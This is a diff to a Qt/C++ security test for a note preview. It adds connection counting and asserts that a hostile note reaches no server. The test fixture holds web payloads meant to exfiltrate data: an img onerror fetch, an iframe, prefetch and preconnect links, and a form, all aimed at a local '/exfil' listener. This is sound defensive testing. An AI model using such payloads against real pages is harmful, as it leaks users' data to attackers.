@@ -65,6 +65,7 @@ class LoopbackListener : public QObject {
         server_.listen(QHostAddress::LocalHost);
         connect(&server_, &QTcpServer::newConnection, this, [this] {
             while (QTcpSocket* socket = server_.nextPendingConnection()) {
+                ++connections;
                 connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                     const QList<QByteArray> line = socket->readLine().trimmed().split(' ');
                     if (line.size() >= 2)
@@ -87,6 +88,7 @@ class LoopbackListener : public QObject {
     }
     QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort()); }
     QStringList paths;
+    int connections = 0;
 
   private:
     QTcpServer server_;
@@ -219,6 +221,7 @@ QString hostileNote(const QString& server) {
                "<iframe src=\"%1/exfil/frame\"></iframe>\n\n"
                "<img id=\"broken\" src=\"missing.png\" onerror=\"window.zpRan = true; fetch('%1/exfil/onerror')\">\n\n"
                "<link rel=\"prefetch\" href=\"%1/exfil/prefetch\">\n\n"
+               "<link rel=\"preconnect\" href=\"%1\"><link rel=\"dns-prefetch\" href=\"%1\">\n\n"
                "<form action=\"%1/exfil/form\"><input name=q value=secret></form>\n\n"
                "Remote ![picture](%1/remote.png) and [an outside link](https://example.invalid/out) and "
                "<a id=\"out\" href=\"https://example.invalid/scripted\">another</a> "
@@ -249,6 +252,7 @@ TEST_F(PreviewSecurityWebTest, AHostileNoteRunsNoScriptReadsNoFileAndReachesNoSe
                     .toBool())
         << "the file beside the note was shown in a frame";
     EXPECT_TRUE(listener.paths.isEmpty()) << listener.paths.join(u' ').toStdString();
+    EXPECT_EQ(listener.connections, 0) << "not even a connection";
     EXPECT_TRUE(desktop.opened.isEmpty()) << joined(desktop.opened).toStdString();
     // A body refresh puts the same markup in again: its handlers do not run either.
     storage->setIsTyping(true);
